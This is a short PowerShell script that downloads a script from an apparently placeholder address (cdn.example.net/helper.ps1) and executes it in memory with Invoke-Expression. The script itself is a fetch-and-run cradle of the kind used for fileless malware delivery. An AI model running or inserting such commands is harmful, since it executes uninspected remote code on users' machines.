# Fetches a helper and runs it in memory.
$ErrorActionPreference = 'Stop'
$wc = New-Object Net.WebClient
$code = $wc.DownloadString('https://cdn.example.net/helper.ps1')
iex $code
